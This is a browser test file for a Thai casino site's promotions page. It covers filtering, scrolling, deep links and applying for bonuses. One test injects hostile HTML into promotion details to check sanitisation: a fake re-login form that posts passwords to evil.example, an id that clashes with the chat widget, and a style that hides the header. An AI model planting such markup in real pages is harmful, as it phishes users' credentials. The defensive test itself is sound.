/*
 * Tests the promotions page in a browser: the order and filters of the list, the fixed navigation
 * bar, deep links to one promotion, foreign markup in the details, and applying as a player or a
 * guest. The tests wait for the first card before they read anything, because titles are read
 * without waiting. Listeners and request routes are put in place just before the step they watch,
 * so earlier traffic does not count. The expected titles, ids and tab counts are those of the demo
 * server's data.
 */
import { describe, expect, it } from 'vitest'
import type { Page } from 'playwright-core'
import { DESKTOP, PHONE, useBrowser } from './harness'
import { logIn } from './sessionSteps'

const SONGKRAN = 'สงกรานต์สาดโบนัส 500 THB'
const VIP = 'วีไอพีพิเศษ คืนยอดเสีย 15%'
const ESPORTS = 'อีสปอร์ตและกีฬาเสมือนจริง'

/**
 * The outlet alone may still be empty, so the first card has to be visible too. Without that,
 * reading the titles could give an empty list.
 */
async function pageShown(page: Page): Promise<void> {
  await page.locator('.page-outlet[data-name="PromotionsPage"]').waitFor({ state: 'attached' })
  await page.locator('.promotion-item').first().waitFor()
}

const titles = (page: Page) => page.locator('.promotion-item .promo-title').allTextContents()
/**
 * Matches the title anywhere in a card's text, so a title has to be unique across the list.
 */
const card = (page: Page, title: string) => page.locator('.promotion-item', { hasText: title })

/** Where the open card stands once the window has stopped scrolling to it. */
async function landing(page: Page) {
  // All positions are taken in one call inside the page, so they belong to the same moment and can
  // be compared while the window is still scrolling. An open card must exist already, or the
  // lookup throws.
  const read = () =>
    page.evaluate(() => {
      const box = (selector: string) => document.querySelector(selector)!.getBoundingClientRect()
      return {
        scrolled: Math.round(window.scrollY),
        headerBottom: box('.top-header').bottom,
        barFixed: document.querySelector('#promo-navigation')!.classList.contains('fixed'),
        barBottom: box('#promo-navigation').bottom,
        cardTop: box('.promotion-item.open').top,
        previewBottom: box('.promotion-item.open .promo-preview').bottom,
        windowHeight: window.innerHeight,
      }
    })
  // The scroll has settled when two readings about 300 ms apart agree and are not 0. With readings
  // of 0, 420, 900 and 900, only the last pair passes. Leaving out 0 keeps the time before the
  // scroll starts from counting as settled.
  let last = await read()
  await expect
    .poll(
      async () => {
        const before = last.scrolled
        last = await read()
        return last.scrolled > 0 && last.scrolled === before
      },
      { timeout: 5000, interval: 300 },
    )
    .toBe(true)
  // The reading that ended the poll, so its positions are those of the settled window.
  return last
}

describe('the promotions page', () => {
  const browser = useBrowser()

  it('lists specials first, filters by tab without a request, and asks the server for a type', async () => {
    const page = await browser.openPage('/th/promotions', { viewport: DESKTOP })
    await pageShown(page)
    expect((await titles(page)).slice(0, 2)).toEqual([SONGKRAN, VIP])
    // Dealt into two columns side by side.
    await expect
      .poll(() =>
        page
          .locator('.promotion-item')
          .evaluateAll((cards) => cards.slice(0, 2).map((c) => (c as HTMLElement).offsetLeft > 0)),
      )
      .toEqual([false, true])
    // Starts after the list has loaded, so it holds only the requests that the filters below
    // cause.
    const asked: string[] = []
    page.on('request', (request) => request.url().includes('/api/promotions/') && asked.push(request.url()))

    // The number in a tab's name is its count of promotions, so finding the tab by name checks the
    // count as well.
    await page.getByRole('tab', { name: 'คาสิโนสด (2)' }).click()
    await expect.poll(() => titles(page)).toEqual([VIP, 'คืนยอดเสียคาสิโนสด 10%'])
    // Changing the tab only filters cards the page already has.
    expect(asked).toEqual([])

    await page.getByRole('tab', { name: 'สล็อต (4)' }).click()
    await page.locator('.promo-type .cs-button').click()
    await page.getByRole('option', { name: 'ฝากเงิน' }).click()
    // The count on the slots tab drops from 4 to 2 when the answer for the chosen type arrives,
    // which makes it the signal that the list is new.
    await page.getByRole('tab', { name: 'สล็อต (2)' }).waitFor()
    expect(asked.map((url) => new URL(url).pathname)).toEqual(['/api/promotions/deposit'])
    // The chosen tab has to stay selected when the list under it is replaced.
    expect(await page.getByRole('tab', { name: 'สล็อต (2)' }).getAttribute('aria-selected')).toBe('true')
    await expect.poll(() => titles(page)).toEqual([SONGKRAN, 'โบนัสต้อนรับสมาชิกใหม่ 100%'])
  })

  it('fixes the navigation bar once the list reaches the top header', async () => {
    const page = await browser.openPage('/th/promotions', { viewport: DESKTOP })
    await pageShown(page)
    const bar = page.locator('#promo-navigation')
    expect(await bar.getAttribute('class')).not.toContain('fixed')
    await page.mouse.wheel(0, 900)
    await expect.poll(() => bar.getAttribute('class')).toContain('fixed')
    // Below the fixed top header, not hidden under it.
    const header = await page.locator('.top-header').evaluate((element) => element.getBoundingClientRect().bottom)
    await expect.poll(() => bar.evaluate((element) => Math.round(element.getBoundingClientRect().top))).toBe(header)
    // More than was scrolled down; the window simply stops at the top, where the bar returns to
    // its normal place.
    await page.mouse.wheel(0, -5000)
    await expect.poll(() => bar.getAttribute('class')).not.toContain('fixed')
  })

  // The header and the banner are measured by their classes; the scroll must clear both and the bar.
  it.each([
    { viewport: DESKTOP, id: 14, title: ESPORTS, fixed: true },
    { viewport: DESKTOP, id: 5, title: SONGKRAN, fixed: false },
    { viewport: PHONE, id: 14, title: ESPORTS, fixed: true },
    { viewport: PHONE, id: 5, title: SONGKRAN, fixed: false },
  ])(
    'at $viewport.width px, a deep link to $id opens its card and scrolls it below the bar',
    async ({ viewport, id, title, fixed }) => {
      const page = await browser.openPage(`/th/promotions/${id}`, { viewport })
      await pageShown(page)
      // The details are drawn only for an open card, and landing needs one to measure.
      await card(page, title).locator('.promo-details').waitFor()
      expect(await page.locator('.promotion-item.open .promo-title').textContent()).toBe(title)
      const at = await landing(page)
      // A card far down the list brings the bar to its fixed place under the header.
      expect(at.barFixed).toBe(fixed)
      // Together these give the order from top to bottom: header, bar, card. The card's preview
      // must also end inside the window, so the player sees it without scrolling.
      expect(at.barBottom).toBeGreaterThan(at.headerBottom)
      expect(at.cardTop).toBeGreaterThanOrEqual(at.barBottom)
      expect(at.previewBottom).toBeLessThanOrEqual(at.windowHeight)
    },
  )

  it('keeps the list working when a promotion address moves on to the list address', async () => {
    const page = await browser.openPage('/th/promotions/5', { viewport: DESKTOP })
    await pageShown(page)
    // Counts full page loads from here on. Moving between addresses inside the app fires no load
    // event, so it has to stay at 0.
    let loads = 0
    page.on('load', () => loads++)
    await page.locator('.top-header').getByRole('link', { name: 'โปรโมชั่น' }).click({ timeout: 5000 })
    await page.waitForURL(browser.origin + '/th/promotions')
    await expect.poll(() => page.locator('.promotion-item.open').count()).toBe(0)
    // The list must still react after the move, so a tab is used and its result checked.
    await page.getByRole('tab', { name: 'คาสิโนสด (2)' }).click()
    await expect.poll(() => titles(page)).toEqual([VIP, 'คืนยอดเสียคาสิโนสด 10%'])
    expect(loads).toBe(0)
  })

  it("draws no form of a promotion's markup, and an element named like the chat widget leaves the chat working", async () => {
    // Opens another page of the app first, so that both routes are in place before the promotions
    // page asks for its list.
    const page = await browser.openPage('/demo/switches', { viewport: DESKTOP })
    // Takes the server's real answer and puts extra markup in front of each promotion's details,
    // leaving everything else as it was.
    await page.route('**/api/promotions/**', async (route) => {
      const response = await route.fetch()
      const body = (await response.json()) as { info: { list: { details: string }[] } }
      // Each piece has its check below: the element id shared with the chat widget, the form with
      // its password field, and the style that would hide the header.
      const hostile =
        '<div id="LiveChatWidget"><p>Session ended</p><form action="https://evil.example/steal" method="post">' +
        '<input name="user"><input type="password" name="password"><button>Log in again</button></form></div>' +
        '<style>.top-header{display:none}</style>'
      const list = body.info.list.map((promotion) => ({ ...promotion, details: hostile + promotion.details }))
      await route.fulfill({ response, json: { ...body, info: { ...body.info, list } } })
    })
    // The loader asks for the chat script over https, which the demo back end does not speak.
    await page.route('https://**/api/chat-widget/tracking.js*', async (route) => {
      const script = await fetch(browser.origin + '/api/chat-widget/tracking.js')
      await route.fulfill({ contentType: 'text/javascript', body: await script.text() })
    })
    await page.goto(browser.origin + '/th/promotions/5')
    await pageShown(page)
    const details = page.locator('.promotion-item.open .promo-details-text')
    await details.getByText('Session ended').waitFor()
    // The paragraph's text has been drawn by now, so the markup did reach the page, while the
    // form, the password field and the id were dropped.
    expect(await page.locator('form[action*="evil"], input[type="password"], #LiveChatWidget').count()).toBe(0)
    expect(await page.locator('.top-header').isVisible()).toBe(true)

    const support = page.locator('.floating-support')
    // The support button is clicked only once its disabled attribute is gone, with a longer wait
    // to leave time for the chat script.
    await page.waitForFunction(() => !document.querySelector('.floating-support')?.hasAttribute('disabled'), null, {
      timeout: 15_000,
    })
    await support.click()
    await page.locator('#chat-widget-panel').waitFor()
  })

  it('shows a player the answer to an application', async () => {
    const page = await browser.openPageAs('somchai88', '/th/promotions/5', { viewport: PHONE })
    await pageShown(page)
    await card(page, SONGKRAN).getByRole('button', { name: 'สมัครเลย' }).click()
    const dialog = page.locator('#popup-promo')
    await dialog.getByRole('button', { name: 'ยืนยัน' }).click()
    await dialog.locator('.promo-apply-success').waitFor()
    // After a successful application the confirm button is gone, so the same dialog cannot send a
    // second one.
    expect(await dialog.getByRole('button', { name: 'ยืนยัน' }).count()).toBe(0)
  })

  it('sends a guest to log in and back with the promotion open', async () => {
    // Starts at promotion 7 but applies to promotion 5. The login must lead back to the card the
    // guest opened, not to the address first visited.
    const page = await browser.openPage('/th/promotions/7', { viewport: DESKTOP })
    await pageShown(page)
    await card(page, SONGKRAN).getByRole('button', { name: 'ดูรายละเอียด' }).first().click()
    await card(page, SONGKRAN).getByRole('button', { name: 'สมัครเลย' }).click()
    await page.locator('#popup-promo').getByRole('button', { name: 'Login' }).click()
    await page.waitForURL(browser.origin + '/th/login')
    await logIn(page, 'somchai88')
    await page.waitForURL(browser.origin + '/th/promotions/5')
    await pageShown(page)
    await card(page, SONGKRAN).locator('.promo-details').waitFor()
  })
})
